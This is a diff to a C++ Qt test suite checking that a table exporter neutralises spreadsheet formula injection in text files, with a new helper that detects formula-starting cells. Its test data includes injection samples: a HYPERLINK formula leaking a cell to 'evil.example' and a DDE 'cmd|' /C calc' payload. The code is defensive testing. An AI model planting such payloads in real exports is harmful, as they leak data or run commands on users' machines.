@@ -292,6 +292,8 @@ private slots:
     void xlsxLargerThanASheetIsRefused_data();
     void xlsxLargerThanASheetIsRefused();
     void xlsxAsLargeAsASheetIsWritten();
+    void textFileHasNoCellStartingAFormula_data();
+    void textFileHasNoCellStartingAFormula();
     void filesGetTheUmaskMode_data();
     void filesGetTheUmaskMode();
 };
@@ -550,7 +552,7 @@ QList<FormulaText> formulaTexts()
         {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")"),
          QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")")},
         {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1"), QStringLiteral("'\t'=1+1")},
-        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("' '=1+1")},
+        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("' =1+1")},
         {"a plate", QStringLiteral("WX 12345"), QStringLiteral("WX 12345")},
         {"an equals sign inside", QStringLiteral("Gross = 12 t"), QStringLiteral("Gross = 12 t")},
         {"already an apostrophe", QStringLiteral("'=1"), QStringLiteral("'=1")},
@@ -629,10 +631,13 @@ void TestTableExport::textFileCellStartsAreInert_data()
         << "Dry,+SUM(1+1)" << QChar(u',') << QByteArray("Dry,'+SUM(1+1),-3.25\n");
     QTest::addRow("the other separator is no cell start") << "Dry,=1" << QChar(u';') << QByteArray("Dry,=1;-3.25\n");
     QTest::addRow("formula after a tab") << "Dry\t@SUM(1+1)" << QChar(u';') << QByteArray("Dry\t'@SUM(1+1);-3.25\n");
-    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry '=1+1;-3.25\n");
-    QTest::addRow("formula after CR LF") << "Dry\r\n=1+1" << QChar(u';') << QByteArray("Dry '=1+1;-3.25\n");
+    // A break is a blank, within the cell: no reader starts a cell or a line there.
+    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
+    QTest::addRow("formula after CR LF") << "Dry\r\n=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
     QTest::addRow("formula after a line feed")
-        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry '-2+3+cmd|' /C calc'!A0;-3.25\n");
+        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry -2+3+cmd|' /C calc'!A0;-3.25\n");
+    QTest::addRow("formula after a break at the cell's start")
+        << "Dry;\n=1+1" << QChar(u';') << QByteArray("Dry;' =1+1;-3.25\n");
     QTest::addRow("every start of several") << "=a;=b\t=c" << QChar(u';') << QByteArray("'=a;'=b\t'=c;-3.25\n");
     QTest::addRow("separators in a row") << "a;;=b" << QChar(u';') << QByteArray("a;;'=b;-3.25\n");
     QTest::addRow("a signed number after the separator")
@@ -643,9 +648,9 @@ void TestTableExport::textFileCellStartsAreInert_data()
     QTest::addRow("letters outside ASCII") << "Łódź;=1" << QChar(u';') << QByteArray("Łódź;'=1;-3.25\n");
 }
 
-// A text file has no quotes: a reader starts a cell after the separator or a tab and a
-// line after a CR or LF, so each such start is made inert as a cell's start is; numbers
-// stay numbers.
+// A text file has no quotes: a reader starts a cell after the separator or a tab, so
+// each such start is made inert as a cell's start is; a line break is a blank, and
+// numbers stay numbers.
 void TestTableExport::textFileCellStartsAreInert()
 {
     QFETCH(QString, text);
@@ -811,6 +816,78 @@ void TestTableExport::xlsxAsLargeAsASheetIsWritten()
     qInfo("export of 1048575 rows: %lld ms", qint64(clock.elapsed()));
     const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
     QVERIFY(sheet.contains(QStringLiteral("<c r=\"A1048576\"><v>1048574</v></c>")));
+}
+
+namespace {
+
+// The cells of a text file's line that a spreadsheet program would run as formulas,
+// however it divides the line (at the separator, at tabs, or at both): they begin with
+// =, +, - or @ (after any blanks it trims) and are no signed number.
+QStringList formulaCells(const QString &line, QChar separator)
+{
+    static const QRegularExpression number(QStringLiteral("^[+-](\\d+([.,]\\d*)?|[.,]\\d+)([eE][+-]?\\d+)?$"));
+    QStringList cells = line.split(separator);
+    cells += line.split(u'\t');
+    cells += line.split(QRegularExpression(QStringLiteral("[\t%1]").arg(QRegularExpression::escape(separator))));
+    QStringList formulas;
+    for (const QString &cell : std::as_const(cells)) {
+        qsizetype blanks = 0;
+        while (blanks < cell.size() && cell.at(blanks) == u' ')
+            ++blanks;
+        const QString core = cell.mid(blanks);
+        if (core.isEmpty() || !QStringLiteral("=+-@").contains(core.front()) || number.match(core).hasMatch())
+            continue;
+        formulas << cell;
+    }
+    return formulas;
+}
+
+} // namespace
+
+void TestTableExport::textFileHasNoCellStartingAFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QChar>("separator");
+    QTest::addColumn<QString>("line"); // as the file holds it, the number after it
+    const QString link = QStringLiteral("&HYPERLINK(\"http://evil.example/?\",\"open\")");
+    // A signed number, cut off by the separator, then a break and a formula's rest: once
+    // the break is a blank, both are one cell.
+    QTest::addRow("separator, CR") << "x;+1\r" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("separator, LF") << "x;+1\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("separator, CR LF") << "x;+1\r\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("tab, CR LF") << "x\t+1\r\n" + link << QChar(u';') << "x\t'+1 " + link + ";-3.25";
+    QTest::addRow("separator, tab and CR LF") << "x;+1\t\r\n" + link << QChar(u';') << "x;'+1\t " + link + ";-3.25";
+    QTest::addRow("comma separator, CR") << "x,-1\r" + link << QChar(u',') << "x,'-1 " + link + ",-3.25";
+    QTest::addRow("a formula after blanks") << "x; \r=1+1" << QChar(u';') << "x;'  =1+1;-3.25";
+    // A signed number in a cell of its own stays a number.
+    QTest::addRow("a signed number, then a break") << "x;-1;\ry" << QChar(u';') << "x;-1; y;-3.25";
+}
+
+// A text an operator typed with a break in it is no formula in a text file, however a
+// spreadsheet program divides its lines into cells.
+void TestTableExport::textFileHasNoCellStartingAFormula()
+{
+    QFETCH(QString, text);
+    QFETCH(QChar, separator);
+    QFETCH(QString, line);
+    QTemporaryDir dir;
+    QStandardItemModel model(0, 2);
+    model.setHorizontalHeaderLabels({QStringLiteral("Remark"), QStringLiteral("Net")});
+    auto *cell = new QStandardItem;
+    cell->setData(text, Qt::DisplayRole);
+    auto *number = new QStandardItem;
+    number->setData(-3.25, Qt::DisplayRole);
+    model.appendRow({cell, number});
+    const QString path = dir.filePath(QStringLiteral("list.txt"));
+    TableExporter::Options options;
+    options.separator = separator;
+    QString error;
+    QVERIFY2(TableExporter::exportModel(model, path, options, &error), qPrintable(error));
+    const QStringList lines =
+        fileText(path).split(QRegularExpression(QStringLiteral("\r\n|\r|\n")), Qt::SkipEmptyParts);
+    QCOMPARE(lines.size(), 2);
+    QCOMPARE(formulaCells(lines.at(1), separator), QStringList());
+    QCOMPARE(lines.at(1), line);
 }
 
 void TestTableExport::filesGetTheUmaskMode_data()
